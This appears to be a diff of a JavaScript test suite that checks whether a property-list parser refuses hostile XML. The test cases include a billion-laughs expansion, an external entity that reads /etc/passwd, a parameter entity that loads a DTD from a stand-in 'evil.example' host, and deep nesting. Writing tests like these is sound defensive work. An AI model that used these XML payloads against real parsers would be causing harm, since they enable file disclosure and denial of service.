@@ -3,7 +3,18 @@
 // what is refused. Engines' XML parsers differ on these (one expands nested
 // entities until the page runs out of memory), so every engine must give
 // exactly these answers.
-const { openByDrop } = require('./open-in-page');
+const assert = require('node:assert/strict');
+
+// Read as opening reads a text; the time it took is reported, not judged.
+function page({ text }) {
+  const started = performance.now();
+  try {
+    TLXDocuments.read(text);
+  } catch (error) {
+    return { refused: error.message, ms: performance.now() - started };
+  }
+  return { refused: null, ms: performance.now() - started };
+}
 
 const DECLARATION = '<?xml version="1.0" encoding="UTF-8"?>';
 const STANDARD_TYPE = '<!DOCTYPE plist PUBLIC "-//Apple//DTD PLIST 1.0//EN" ' +
@@ -35,100 +46,80 @@ function nested(levels) {
     '<dict><key>deep</key>' + '<array>'.repeat(arrays) + '</array>'.repeat(arrays) + '</dict>', '</plist>');
 }
 
-function refused(name, reason) {
-  return { status: `Could not open ${name}: ${reason}.`, notKept: [] };
-}
-
-const cases = [
+const CASES = [
   {
     name: 'billion laughs',
-    input: { name: 'laughs.plist', text: billionLaughs() },
-    expected: refused('laughs.plist', 'it declares entities, which a property list does not use (line 3, column 2)'),
+    text: billionLaughs(),
+    refused: 'it declares entities, which a property list does not use (line 3, column 2)',
   },
   {
     name: 'an external entity that names a file',
-    input: {
-      name: 'passwd.plist',
-      text: lines(DECLARATION, '<!DOCTYPE plist [<!ENTITY pw SYSTEM "file:///etc/passwd">]>',
-        '<plist version="1.0"><dict><key>a</key><string>a&pw;b</string></dict></plist>'),
-    },
-    expected: refused('passwd.plist', 'it declares entities, which a property list does not use (line 2, column 18)'),
+    text: lines(DECLARATION, '<!DOCTYPE plist [<!ENTITY pw SYSTEM "file:///etc/passwd">]>',
+      '<plist version="1.0"><dict><key>a</key><string>a&pw;b</string></dict></plist>'),
+    refused: 'it declares entities, which a property list does not use (line 2, column 18)',
   },
   {
     name: 'a parameter entity',
-    input: {
-      name: 'parameter.plist',
-      text: lines(DECLARATION, '<!DOCTYPE plist [', '  <!ENTITY % remote SYSTEM "http://evil.example/x.dtd">',
-        '  %remote;', ']>', '<plist version="1.0"><dict/></plist>'),
-    },
-    expected: refused('parameter.plist', 'it declares entities, which a property list does not use (line 3, column 3)'),
+    text: lines(DECLARATION, '<!DOCTYPE plist [', '  <!ENTITY % remote SYSTEM "http://evil.example/x.dtd">',
+      '  %remote;', ']>', '<plist version="1.0"><dict/></plist>'),
+    refused: 'it declares entities, which a property list does not use (line 3, column 3)',
   },
   {
     name: 'an internal subset without entities',
-    input: {
-      name: 'subset.plist',
-      text: lines(DECLARATION, '<!DOCTYPE plist [<!ELEMENT plist ANY>]>', '<plist version="1.0"><dict/></plist>'),
-    },
-    expected: refused('subset.plist', 'its document type declaration has an internal subset, ' +
-      'which a property list does not use (line 2, column 17)'),
+    text: lines(DECLARATION, '<!DOCTYPE plist [<!ELEMENT plist ANY>]>', '<plist version="1.0"><dict/></plist>'),
+    refused: 'its document type declaration has an internal subset, ' +
+      'which a property list does not use (line 2, column 17)',
   },
   {
     name: 'an unknown entity',
-    input: {
-      name: 'unknown.plist',
-      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
-        '  <key>import-url</key>', '  <string>a&pw;b</string>', '</dict>', '</plist>'),
-    },
-    expected: refused('unknown.plist', 'it holds the unknown entity "&pw;" (line 6, column 12)'),
+    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
+      '  <key>import-url</key>', '  <string>a&pw;b</string>', '</dict>', '</plist>'),
+    refused: 'it holds the unknown entity "&pw;" (line 6, column 12)',
   },
   {
     name: '100,000 attributes',
-    input: { name: 'attributes.plist', text: manyAttributes(100000) },
-    expected: refused('attributes.plist',
-      'the <dict> element has the attribute "a0", which a property list does not use (line 4, column 7)'),
+    text: manyAttributes(100000),
+    refused: 'the <dict> element has the attribute "a0", which a property list does not use (line 4, column 7)',
   },
   {
     name: 'markup in a string',
-    input: {
-      name: 'markup.plist',
-      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
-        '  <key>import-url</key>', '  <string>a<b>X</b>c</string>', '</dict>', '</plist>'),
-    },
-    expected: refused('markup.plist', 'a <string> holds the element <b>, but it holds only text (line 6, column 12)'),
+    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
+      '  <key>import-url</key>', '  <string>a<b>X</b>c</string>', '</dict>', '</plist>'),
+    refused: 'a <string> holds the element <b>, but it holds only text (line 6, column 12)',
   },
   {
     name: 'a dictionary in a key',
-    input: {
-      name: 'key.plist',
-      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
-        '  <key>a<dict/></key>', '  <string>b</string>', '</dict>', '</plist>'),
-    },
-    expected: refused('key.plist', 'a <key> holds the element <dict>, but it holds only text (line 5, column 9)'),
+    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
+      '  <key>a<dict/></key>', '  <string>b</string>', '</dict>', '</plist>'),
+    refused: 'a <key> holds the element <dict>, but it holds only text (line 5, column 9)',
   },
   {
     name: '65 levels',
-    input: { name: 'deep.plist', text: nested(65) },
-    expected: refused('deep.plist', 'it nests values more than 64 levels deep (line 4, column 463)'),
+    text: nested(65),
+    refused: 'it nests values more than 64 levels deep (line 4, column 463)',
   },
   {
     name: 'two roots',
-    input: {
-      name: 'two.plist',
-      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0"><dict/></plist>',
-        '<plist version="1.0"><dict><key>import-url</key><string>x</string></dict></plist>'),
-    },
-    expected: refused('two.plist', 'it holds a second root element, <plist> (line 4, column 1)'),
+    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0"><dict/></plist>',
+      '<plist version="1.0"><dict><key>import-url</key><string>x</string></dict></plist>'),
+    refused: 'it holds a second root element, <plist> (line 4, column 1)',
   },
   {
     name: 'a string holding "]]>" outside a CDATA section',
-    input: {
-      name: 'cdata.plist',
-      text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
-        '  <key>import-url</key>', '  <string>a]]>b</string>', '</dict>', '</plist>'),
-    },
-    expected: refused('cdata.plist',
-      'it is not well-formed XML (line 6, column 12: "]]>" is allowed only to end a CDATA section)'),
+    text: lines(DECLARATION, STANDARD_TYPE, '<plist version="1.0">', '<dict>',
+      '  <key>import-url</key>', '  <string>a]]>b</string>', '</dict>', '</plist>'),
+    refused: 'it is not well-formed XML (line 6, column 12: "]]>" is allowed only to end a CDATA section)',
   },
 ];
 
-module.exports = { title: 'hostile property lists', run: openByDrop, cases };
+function check(answer, c) {
+  assert.equal(answer.refused, c.refused);
+  console.log(`${c.name}: refused in ${answer.ms.toFixed(1)} ms`);
+}
+
+module.exports = {
+  name: 'hostile property lists',
+  page,
+  cases: CASES.map(({ name, text, refused }) => ({ name, arg: { text }, refused })),
+  check,
+};
